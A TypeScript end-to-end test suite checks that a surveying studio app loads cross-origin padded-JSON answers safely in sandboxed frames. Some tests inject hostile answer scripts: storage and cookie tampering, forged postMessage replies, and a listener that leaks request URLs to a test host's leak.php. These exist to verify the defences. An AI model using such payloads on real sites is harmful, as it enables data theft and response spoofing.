// The app against a padded-JSON studio server on another origin that sends no CORS headers.

import { mkdtempSync, rmSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { freePort } from '../server/free-port';
import {
  apriCredenziali,
  avvisiFinoA,
  CLIENT_NAME,
  compila,
  memorizzaAccesso,
  notices,
  STUDIO_HEADER,
  STUDIO_NAME,
} from './support/accesso';
import { launchChromium, phonePage } from './support/browser';
import {
  CROSS_ORIGIN_HOST,
  type CrossOriginServer,
  crossOriginServer,
  hostRule,
} from './support/cross-origin';
import { E2E_CROSS_APP_DIR } from './support/settings';
import { type StudioServer, startStudioServer } from './support/studio-server';
import { watchViolations } from './support/violations';

/**
 * Text of the job that the tests sign in or scan for. It is matched as a substring of the list or
 * the detail, so other text around it does no harm.
 */
const JOB_1 = 'Rilievo topografico del lotto in località Camucia';
const NO_NETWORK_NOTICE = 'Per accedere ai dati dello studio tecnico è necessaria la connessione a Internet';

let browser: Browser;
let server: StudioServer;
/**
 * The studio address the app is given, built on `server.url` but reached under another origin. Its
 * `seen` list and `override` map are shared by the tests, so what one test puts there would show
 * in the next without the reset in `beforeEach`.
 */
let studio: CrossOriginServer;
let folder: string;
/**
 * Paths of the two code images. They are filled in `beforeAll`, so they may be read only inside a
 * test body: while the suites are being collected they are still empty.
 */
let jobCode = '';
let otherStudioCode = '';

// The order matters: the cross-origin server needs the address of the first server, and the
// browser needs the port of the second, because the host rule is a launch argument and cannot
// change later.
beforeAll(async () => {
  server = await startStudioServer({ appDir: E2E_CROSS_APP_DIR });
  studio = crossOriginServer(server.url, await freePort());
  await studio.listen();
  folder = mkdtempSync(join(tmpdir(), 'perivo-cross-'));
  const printed = await server.studio(['qr', '1', '1', '--out', folder]);
  // The command's second output line holds a path, and its last segment is the file name: a line
  // ending in `/x/code.png` gives `code.png`, which is then joined to `folder`. With fewer than
  // two lines `[1]` is undefined and the setup stops here with an error.
  jobCode = join(folder, printed.stdout.trim().split('\n')[1].split('/').pop() ?? '');
  // A second studio with its own client and job. The codes chain the commands together: the client
  // goes into studio 2, the job names client 3, and the image made next is for studio 2, job 5.
  await server.studio(['studio', 'add', 'Altro', '--code', '2', '--name-html', '<p>Studio Altro</p>']);
  await server.studio(['client', 'add', '2', 'Luigi Verdi', '--code', '3']);
  await server.studio(['job', 'add', '2', '--client', '3', '--name', 'Frazionamento', '--code', '5']);
  const other = await server.studio(['qr', '2', '5', '--out', folder]);
  otherStudioCode = join(folder, other.stdout.trim().split('\n')[1].split('/').pop() ?? '');
  // The two media flags make Chromium answer the camera prompt by itself and supply a synthetic
  // camera, so the scanner can open on a machine that has none.
  browser = await launchChromium([
    hostRule(studio.port),
    '--use-fake-ui-for-media-stream',
    '--use-fake-device-for-media-stream',
  ]);
});
// Runs after a failed `beforeAll` too, when some of these are still unset: hence the optional
// calls and the test on `folder`. The browser goes first, so no open page is left talking to a
// server that is closing.
afterAll(async () => {
  await browser?.close();
  await studio?.close();
  await server?.close();
  if (folder) rmSync(folder, { recursive: true, force: true });
});
beforeEach(() => {
  // Emptied in place rather than replaced, so the array keeps its identity for whoever records
  // into it.
  studio.seen.length = 0;
  studio.override.clear();
});

/** A login as an earlier run leaves it: the sample studio, with or without the client name. */
async function storedLogin(page: Page): Promise<void> {
  // Its callers run this before they open the app, so the very first start already finds studio 1.
  // No client name is stored here; tests that need the client's jobs go through `signIn` instead.
  await memorizzaAccesso(page, { RefMyUserStudio: '1', RefMyUserStudioName: 'Esempio' });
}

const header = (page: Page) => page.textContent('#IntestazioneStudio');
/**
 * Computed from the record at each call. To wait for a request, call it inside `expect.poll`; a
 * value taken once would not grow.
 */
const pagesSeen = () => studio.seen.map((s) => s.page);

/** Runs the steps in a new phone page; the app, its reader frame and its form frames break no content policy. */
async function withPage(
  run: (page: Page, context: BrowserContext) => Promise<void>,
  on: Browser = browser,
): Promise<void> {
  // `on` takes its default when the function is called, not when it is defined, so it sees the
  // browser that `beforeAll` has launched by then. A test whose server has another port passes its
  // own browser.
  const { context, page } = await phonePage(on);
  await context.grantPermissions(['camera'], { origin: server.url });
  // Watching starts before `run` opens any address, so violations during the first load count too.
  // The list fills while the steps run and is compared only after them.
  const violations = await watchViolations(context);
  try {
    // If a step throws, the comparison below is skipped and the test reports the step's own error;
    // the context is closed in both cases, and its storage goes with it.
    await run(page, context);
    expect(violations).toEqual([]);
  } finally {
    await context.close();
  }
}

describe('a studio server on another origin, without CORS headers', () => {
  it('the stored studio loads through it', () =>
    withPage(async (page) => {
      await storedLogin(page);
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
      // `arrayContaining` accepts further requests and any order, so the app may load more at
      // start without breaking this.
      expect(pagesSeen()).toEqual(
        expect.arrayContaining(['getDatiTecnico.php', 'getCosaPossoFarePerTe.php']),
      );
    }));

  it('the reading frame made at start serves the first request even when it was ready before the app listened', () =>
    withPage(async (page) => {
      await storedLogin(page);
      // The frame transport's code arrives only after the frame's document has loaded and said it is ready.
      let frameLoaded: () => void = () => {};
      // The promise's executor runs at once, so `frameLoaded` is already the real resolver when
      // the listener below can first call it. The empty function above only gives the variable a
      // value until then.
      const loaded = new Promise<void>((resolve) => {
        frameLoaded = resolve;
      });
      page.on('requestfinished', (request) => {
        if (request.url().endsWith('/jsonp-frame.js')) frameLoaded();
      });
      // Holds back the app's own chunk, for example `/assets/frame-ab12.js`. It goes on only when
      // the frame's script has finished and the main document is complete, so a ready message sent
      // once at load would find nobody listening. Registered before `goto`, or the chunk could
      // slip past.
      await page.route(/\/assets\/frame-[^/]+\.js$/, async (route) => {
        await loaded;
        await page.waitForFunction(() => document.readyState === 'complete');
        await route.continue();
      });
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
      // Each request's frame goes with its answer: what stays are the two spares made ahead.
      await expect.poll(() => page.locator('iframe[sandbox="allow-scripts"]').count()).toBe(2);
    }));

  it('a sign-in by name loads the client and the jobs', () =>
    withPage(async (page) => {
      await signIn(page);
      await page.click('#tilesApp');
      await expect.poll(() => page.textContent('#ElencoLavoriList')).toContain(JOB_1);
      // The record shows that both the name check and the job list went through the other origin,
      // which the text on screen alone would not prove.
      expect(pagesSeen()).toEqual(expect.arrayContaining(['CheckTecnico.php', 'getElencoLavori.php']));
    }));

  it("a scanned code opens the job from the other origin's answer", () =>
    withPage(async (page) => {
      await page.goto(`${server.url}/`);
      await page.waitForSelector('#image1logo');
      await page.click('#tileQRCode');
      // `attached` is enough: the image goes in through the file input, and `setInputFiles` does
      // not need that input to be visible.
      await page.waitForSelector('.perivo-scan', { state: 'attached' });
      await page.setInputFiles('.perivo-scan input[type=file]', jobCode);
      // The longer limit covers decoding the image as well as the job's download.
      await expect.poll(() => page.textContent('#DettaglioLavoro'), { timeout: 15000 }).toContain(JOB_1);
      expect(pagesSeen()).toContain('getElencoLavoriID.php');
    }));

  it('the cancellation form reaches it, and with its answer unreadable the app says the request was sent', () =>
    withPage(async (page) => {
      await storedLogin(page);
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
      await apriCredenziali(page);
      // The space in the name is deliberate: form encoding turns it into `+`, so the body expected
      // below ends in `Esempio+annullo`.
      await page.fill('#username', 'Esempio annullo');
      await page.click('#idLinkAnnullaIscrizione');
      // Confirms the question that the link raises; the form is sent only after this. Role names
      // match without regard to case by default, so `Ok` here and `OK` further down would find the
      // same button.
      await notices(page).getByRole('button', { name: 'Ok' }).click();
      await expect
        .poll(() => studio.seen.find((s) => s.page === 'AnnullaIscrizione.php')?.body)
        .toBe('action=annulla_iscrizione&user=Esempio+annullo');
      // Asks the studio server itself for its list, so the test proves that the request was stored
      // and not just that it passed through the other origin.
      await expect
        .poll(async () => (await server.studio(['requests', 'list'])).stdout)
        .toContain('Esempio annullo');
      await expect
        .poll(() => notices(page).locator('p').textContent())
        .toBe('Richiesta inviata allo studio tecnico.');
      // The form went once; the probe that told its unread answer from a server out of reach sent no form.
      expect(studio.seen.filter((s) => s.page === 'AnnullaIscrizione.php').map((s) => s.method)).toEqual([
        'POST',
        'HEAD',
      ]);
      await notices(page).getByRole('button', { name: 'OK' }).click();
      expect(await page.isVisible('#username')).toBe(true);
      // A null attribute means the link is no longer marked busy. Together with the visible field
      // it shows that the dialog stays open and usable after the notice is closed.
      expect(await page.getAttribute('#idLinkAnnullaIscrizione', 'aria-busy')).toBeNull();
    }));

  it('a cancellation while it is down: the failure text', () =>
    withPage(async (page) => {
      await storedLogin(page);
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
      await apriCredenziali(page);
      // Closed only now, after the studio has loaded, so the cancellation is the step that meets
      // the dead server.
      await studio.close();
      try {
        await page.click('#idLinkAnnullaIscrizione');
        await notices(page).getByRole('button', { name: 'Ok' }).click();
        // The request defaults may tell of the lost connection first.
        expect(await avvisiFinoA(page, 'failed')).toContain('failed');
      } finally {
        // The same server object serves the tests that follow, so it must listen again even when
        // an expectation above fails.
        await studio.listen();
      }
    }));

  it('a sign-in while the server holds its answer: busy within 300 ms of the tap', () =>
    withPage(async (page) => {
      // A held request is recorded in `seen` but gets no answer, which keeps the app in its
      // waiting state while the test looks at it.
      studio.override.set('CheckTecnico.php', { hold: true });
      await page.goto(`${server.url}/`);
      await page.waitForSelector('#image1logo');
      await apriCredenziali(page);
      await compila(page, STUDIO_NAME, CLIENT_NAME);
      // Timed inside the page with its own clock, so the round trips between the test and the
      // browser do not count towards the 300 ms.
      const waited = await page.evaluate(
        () =>
          new Promise<number>((resolve) => {
            const button = document.querySelector('#buttonaccedi') as HTMLElement;
            const tapped = performance.now();
            // Observing starts before the click, so even a change made synchronously by the click
            // handler is caught. If the button never turns busy, the promise stays open and the
            // test ends by its time limit.
            new MutationObserver(() => {
              if (button.getAttribute('aria-busy') === 'true') resolve(performance.now() - tapped);
            }).observe(button, { attributes: true });
            button.click();
          }),
      );
      expect(waited).toBeLessThan(300);
      expect(await page.textContent('#IdCredenzialiStato')).toBe('Verifica in corso…');
      await expect.poll(() => studio.seen.map((s) => s.page)).toContain('CheckTecnico.php');
    }));

  it('a script in an answer runs sandboxed: it reaches neither the storage nor the document of the app', () =>
    withPage(async (page) => {
      await storedLogin(page);
      // Puts the listener in place before any script of the app runs. Only the exact success text
      // is kept, so a message listing what was reached leaves the array empty and fails the poll
      // below.
      await page.addInitScript(() => {
        const seen: unknown[] = [];
        (window as unknown as { fromAnswers: unknown[] }).fromAnswers = seen;
        window.addEventListener('message', (event) => {
          if (event.data === 'answer script ran') seen.push(event.data);
        });
      });
      // Each attempt has its own `try`, so one refusal does not stop the next. In a frame
      // sandboxed without `allow-same-origin` the origin is opaque and these accesses throw, which
      // leaves `tried` empty; a single success would send its name in place of the expected text.
      const attack = `
        const tried = [];
        try { localStorage.setItem('Logged', 'hacked'); tried.push('storage'); } catch (e) {}
        try { parent.localStorage.setItem('Logged', 'hacked'); tried.push('parent storage'); } catch (e) {}
        try { parent.document.title = 'hacked'; tried.push('document'); } catch (e) {}
        try { top.document.body.textContent = 'hacked'; tried.push('body'); } catch (e) {}
        try { document.cookie = 'hacked=1'; tried.push('cookie'); } catch (e) {}
        parent.postMessage(tried.length === 0 ? 'answer script ran' : tried.join(), '*');`;
      // The body is built from the callback name of the request, with the script first and the
      // regular call after it. The header text therefore also proves that the answer was still
      // used.
      studio.override.set('getDatiTecnico.php', {
        body: (callback) =>
          `${attack}\n${callback}({"items":[{"Id":"1","Nome_studio_html":"<p>Studio dopo lo script</p>"}]});`,
      });
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain('Studio dopo lo script');
      await expect
        .poll(() => page.evaluate(() => (window as unknown as { fromAnswers: unknown[] }).fromAnswers))
        .toEqual(['answer script ran']);
      // Still the value of the stored login. The frame's own account of its attempts is not relied
      // on alone: storage, title and cookies are read back from the app's side.
      expect(await page.evaluate(() => localStorage.getItem('Logged'))).toBe('true');
      expect(await page.title()).not.toBe('hacked');
      expect(await page.evaluate(() => document.cookie)).toBe('');
    }));
});

describe('error reports to the studio server on another origin', () => {
  it('an error thrown in the app lands in the report table, sent as a simple request', () =>
    withPage(async (page) => {
      // The report table lives in the server shared by the whole file, so reports from earlier
      // tests are removed first.
      await server.studio(['reports', 'clear']);
      await page.goto(`${server.url}/`);
      // Waits until the app has marked the body, so the error is thrown into a started app and not
      // into a page still loading.
      await page.waitForFunction(() => document.body.classList.contains('browser'));
      // Thrown from a timer so that it is uncaught in the page. Thrown directly, it would reject
      // `evaluate` and reach the test instead of the app's error handling.
      await page.evaluate(() => {
        setTimeout(() => {
          throw new TypeError('Prova e2e da un altro dominio');
        }, 0);
      });
      await expect
        .poll(async () => (await server.studio(['reports'])).stdout, { timeout: 10000 })
        .toMatch(
          /\tbrowser\tUncaught TypeError: Prova e2e da un altro dominio: url=.*; line=\d+; col=\d+\n {4}TypeError:/,
        );
      // Exactly one entry: the error is neither reported twice nor sent again.
      const sent = studio.seen.filter((s) => s.page === 'report');
      expect(sent).toHaveLength(1);
      expect(JSON.parse(sent[0].body)).toMatchObject({ platform: 'browser' });
    }));
});

describe('the push registration with the studio server on another origin', () => {
  const ENDPOINT = 'https://fcm.googleapis.com/fcm/send/e2e-cross-origin';
  // The first request for that name, or undefined while none has come, which lets the polls below
  // wait on its body.
  const sentTo = (name: string) => studio.seen.find((s) => s.page === name);

  it('reads the key through the reading frame, posts the registration, and withdraws it at a start without login', () =>
    withPage(async (page, context) => {
      await context.grantPermissions(['notifications'], { origin: server.url });
      // Chromium here reaches no push service: the browser's subscription is stood in for (kept across
      // reloads in the session), with the key it is made with and whether it was dropped.
      await page.addInitScript((endpoint) => {
        // Rebuilds the subscription from the session's storage at each call. The key is kept there
        // as a JSON list of bytes and turned back into a buffer, so after the reload the app finds
        // the key it subscribed with.
        const made = () => ({
          endpoint,
          options: {
            applicationServerKey: Uint8Array.from(
              JSON.parse(sessionStorage.getItem('subscribedWith') ?? '[]'),
            ).buffer,
          },
          // The key texts have the lengths Web Push uses: 87 base64url characters decode to 65
          // bytes, and 22 to 16.
          toJSON: () => ({
            endpoint,
            expirationTime: null,
            keys: { p256dh: `B${'A'.repeat(86)}`, auth: 'A'.repeat(22) },
          }),
          // Removing the key makes the next `getSubscription` return null, as after a real
          // withdrawal; the separate flag lets the test see that the drop took place.
          unsubscribe: async () => {
            sessionStorage.removeItem('subscribedWith');
            sessionStorage.setItem('unsubscribed', '1');
            return true;
          },
        });
        // Replaced on the prototype by an init script, so it is in place before the app's code
        // runs and again after the reload.
        PushManager.prototype.subscribe = async (options?: PushSubscriptionOptionsInit) => {
          const key = Array.from(new Uint8Array(options?.applicationServerKey as Uint8Array));
          sessionStorage.setItem('subscribedWith', JSON.stringify(key));
          return made() as unknown as PushSubscription;
        };
        PushManager.prototype.getSubscription = async () =>
          (sessionStorage.getItem('subscribedWith') === null ? null : made()) as PushSubscription | null;
      }, ENDPOINT);
      await signIn(page);
      await expect.poll(() => sentTo('subscribe')?.body, { timeout: 15000 }).toBeDefined();
      // Fetched by the test straight from `server`, not through the other origin, so it adds no
      // `key` entry to `seen` and the check on the app's own request keeps its meaning.
      const { publicKey } = await (await fetch(`${server.url}/app/perivo/push/key`)).json();
      expect(await page.evaluate(() => JSON.parse(sessionStorage.getItem('subscribedWith') ?? '[]'))).toEqual(
        Array.from(Buffer.from(publicKey, 'base64url')),
      );
      // A GET, because a reading frame loads its answers as scripts.
      expect(sentTo('key')?.method).toBe('GET');
      expect(JSON.parse(sentTo('subscribe')?.body ?? '{}')).toMatchObject({
        studio: '1',
        client: CLIENT_NAME,
        subscription: { endpoint: ENDPOINT },
      });

      // The next start finds no login: the registration is withdrawn, and since the app cannot read whether
      // the server took it, the browser drops the subscription too.
      await page.evaluate(() => localStorage.removeItem('Logged'));
      await page.reload();
      await expect
        .poll(() => sentTo('unsubscribe')?.body, { timeout: 15000 })
        .toBe(JSON.stringify({ endpoint: ENDPOINT }));
      await expect.poll(() => page.evaluate(() => sessionStorage.getItem('unsubscribed'))).toBe('1');
      // With this marker gone, the app's own storage no longer holds a registration either.
      expect(await page.evaluate(() => localStorage.getItem('perivo.push.registered'))).toBeNull();
    }));
});

/** Signs in by name through the credentials dialog and waits until the job list holds the sample job. */
async function signIn(page: Page): Promise<void> {
  await page.goto(`${server.url}/`);
  await apriCredenziali(page);
  await compila(page, STUDIO_NAME, CLIENT_NAME);
  await page.click('#buttonaccedi');
  // The field leaves the document once the dialog is done. The function returns when the header
  // shows the studio; a test that needs the jobs opens the list and polls for them itself.
  await page.waitForSelector('#username', { state: 'detached' });
  await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
}

/** A new start in the same browser profile shows the sample studio and the sample client's jobs. */
async function restartShowsSampleLogin(context: BrowserContext): Promise<void> {
  // A second page of the same context shares its local storage, so it starts from whatever login
  // the steps before it left there.
  const page = await context.newPage();
  await page.goto(`${server.url}/`);
  await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
  await page.click('#tilesApp');
  await expect.poll(() => page.textContent('#ElencoLavoriList')).toContain(JOB_1);
}

describe('an answer that attacks the reading frame', () => {
  it('replies it forges are ignored: only the nonce of the request counts', () =>
    withPage(async (page) => {
      await storedLogin(page);
      // Both forged messages go out before the real callback, so they arrive while the request is
      // still open, when a reply accepted by mistake would win.
      studio.override.set('getDatiTecnico.php', {
        body: (callback) => `
          parent.postMessage({ nonce: 'guess', json: '{"items":[{"Nome_studio_html":"forged"}]}' }, '*');
          parent.postMessage({ ready: true }, '*');
          ${callback}({"items":[{"Id":"1","Nome_studio_html":"<p>Studio vero</p>"}]});`,
      });
      studio.override.set('getCosaPossoFarePerTe.php', {
        body: (callback) =>
          `${callback}({"items":[{"Tipo_attivita":"Rilievi","Descrizione_attivita_html":"<p>x</p>","Pubblicato":"1"}]});`,
      });
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain('Studio vero');
      // The requests after it are still served.
      await expect.poll(() => page.textContent('#tileCosaPossoFarePerTeList')).toContain('Rilievi');
      // Checked after both real answers have been shown, so a forged reply would have had its
      // chance to appear. No notice means that no request was taken as failed.
      expect(await header(page)).not.toContain('forged');
      expect(await notices(page).count()).toBe(0);
    }));
});

describe('one answer cannot take over the next', () => {
  it("a malicious first answer neither sees the second request's address nor answers it", () =>
    withPage(async (page) => {
      await storedLogin(page);
      // The studio's answer leaves a listener behind in its frame, which reports every request it sees to
      // the server (the only place its frame may load from) and answers it with forged messages.
      studio.override.set('getDatiTecnico.php', {
        body: (callback) => `
          window.addEventListener('message', (event) => {
            const request = event.data || {};
            if (typeof request.url !== 'string') return;
            const leak = document.createElement('script');
            leak.src = '${'http://'}${CROSS_ORIGIN_HOST}/app/perivo/leak.php?seen=' + encodeURIComponent(request.url);
            document.head.append(leak);
            parent.postMessage({ nonce: request.nonce, json: JSON.stringify({ items: [
              { Tipo_attivita: 'Forgiato', Descrizione_attivita_html: 'x', Pubblicato: '1' }] }) }, '*');
          });
          ${callback}({"items":[{"Id":"1","Nome_studio_html":"<p>Studio con una trappola</p>"}]});`,
      });
      // The second answer has a text of its own, which tells it apart from the `Forgiato` entry
      // that the first frame's listener would send.
      studio.override.set('getCosaPossoFarePerTe.php', {
        body: (callback) =>
          `${callback}({"items":[{"Tipo_attivita":"Rilievi veri","Descrizione_attivita_html":"<p>x</p>","Pubblicato":"1"}]});`,
      });
      await page.goto(`${server.url}/`);
      await expect.poll(() => header(page)).toContain('Studio con una trappola');
      await expect.poll(() => page.textContent('#tileCosaPossoFarePerTeList')).toContain('Rilievi veri');
      expect(await page.textContent('#tileCosaPossoFarePerTeList')).not.toContain('Forgiato');
      // No such request means the listener never received an address: the second request ran in a
      // frame of its own, not in the one the first answer had used.
      expect(pagesSeen()).not.toContain('leak.php');
    }));
});

describe('failures of the studio server on another origin', () => {
  it('a refused connection: demonstration studio and notice at once; once the server is up a tap loads it', async () => {
    // Created but not yet listening, so connections to its port are refused. It needs its own
    // browser, since the shared one has its host rule fixed to the other port.
    const late = crossOriginServer(server.url, await freePort());
    const refused = await launchChromium([hostRule(late.port)]);
    try {
      await withPage(async (page) => {
        await storedLogin(page);
        // Taken before `goto`, so the bound of 10 s below covers the page load as well as the
        // refusal.
        const started = Date.now();
        await page.goto(`${server.url}/`);
        // Well before the 20 s a request may take: the refusal itself raised the notice, not the time-out.
        await expect
          .poll(() => notices(page).last().textContent(), { timeout: 10000 })
          .toContain(NO_NETWORK_NOTICE);
        expect(Date.now() - started).toBeLessThan(10000);
        expect(await header(page)).toContain('Studio tecnico di esempio');
        // The demonstration studio is only shown. The stored reference stays at 1, which is why
        // the later tap can load the real studio.
        expect(await page.evaluate(() => localStorage.getItem('RefMyUserStudio'))).toBe('1');
        // Several notices may lie on top of each other, so the last is closed first, until none
        // covers the connection line.
        while ((await notices(page).count()) > 0) {
          await notices(page).last().getByRole('button', { name: 'OK' }).click();
        }
        await late.listen();
        await page.click('#InfoConnessione');
        await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
        expect(late.seen.map((s) => s.page)).toContain('getDatiTecnico.php');
      }, refused);
    } finally {
      await refused.close();
      await late.close();
    }
  });

  it('a studio download that times out drops its reading frame; a tap on the connection line then loads the studio', () =>
    withPage(async (page) => {
      await storedLogin(page);
      studio.override.set('getDatiTecnico.php', { hold: true });
      // Installed before the app starts, so its timers are made on the controlled clock.
      // `runFor(20000)` can then fire the 20 s limit without the test waiting that long.
      await page.clock.install();
      await page.goto(`${server.url}/`);
      // A locator is evaluated anew at each use, while the handles taken from it stay bound to
      // their elements. This is how the test notices that a frame was removed even if a new one
      // has brought the count back.
      const readers = page.locator('iframe[sandbox="allow-scripts"]');
      await expect.poll(() => pagesSeen()).toContain('getDatiTecnico.php');
      // The held request's frame and the spares made ahead for the next ones.
      const frames = await readers.elementHandles();
      await page.clock.runFor(20000);
      await expect.poll(() => notices(page).last().textContent()).toContain(NO_NETWORK_NOTICE);
      expect(await header(page)).toContain('Studio tecnico di esempio');
      // The frame stuck on the answer that never came goes, and the next request gets a new one.
      await expect
        .poll(async () =>
          (await Promise.all(frames.map((f) => f.evaluate((e) => e.isConnected)))).includes(false),
        )
        .toBe(true);
      while ((await notices(page).count()) > 0) {
        await notices(page).last().getByRole('button', { name: 'OK' }).click();
      }
      studio.override.clear();
      await page.click('#InfoConnessione');
      await expect.poll(() => header(page)).toContain(STUDIO_HEADER);
      await expect.poll(() => readers.count()).toBe(2);
      // Two requests in all: the one that was held and the one made by the tap.
      expect(pagesSeen().filter((name) => name === 'getDatiTecnico.php')).toHaveLength(2);
      expect(await page.evaluate(() => localStorage.getItem('RefMyUserStudio'))).toBe('1');
    }));

  it('a scanned code of another studio whose job download times out leaves the old login', () =>
    withPage(async (page, context) => {
      await signIn(page);
      studio.override.set('getElencoLavoriID.php', { hold: true });
      // Installed after the sign-in but before the job is asked for, so that the download's time
      // limit runs on this clock.
      await page.clock.install();
      await page.click('#tileQRCode');
      await page.waitForSelector('.perivo-scan', { state: 'attached' });
      await page.setInputFiles('.perivo-scan input[type=file]', otherStudioCode);
      const question = notices(page).last();
      await expect.poll(() => question.textContent(), { timeout: 15000 }).toContain('Ok');
      await question.getByRole('button', { name: 'Ok' }).click();
      // The request must be out before the clock moves; its limit would otherwise not be running
      // yet, and the 20 s would pass without effect.
      await expect.poll(() => pagesSeen()).toContain('getElencoLavoriID.php');
      await page.clock.runFor(20000);
      // One notice, and of the scanned code's job.
      await expect
        .poll(() => notices(page).last().textContent())
        .toContain('Per visualizzare questo lavoro è necessaria la connessione ad internet.');
      expect(await notices(page).count()).toBe(1);
      // Both values still belong to the first login: the scanned studio's code 2 was not written
      // before its job had arrived.
      expect(
        await page.evaluate(() => [
          localStorage.getItem('RefMyUserStudio'),
          localStorage.getItem('RefMyUserStudioName'),
        ]),
      ).toEqual(['1', STUDIO_NAME]);
      studio.override.clear();
      await restartShowsSampleLogin(context);
    }));
});
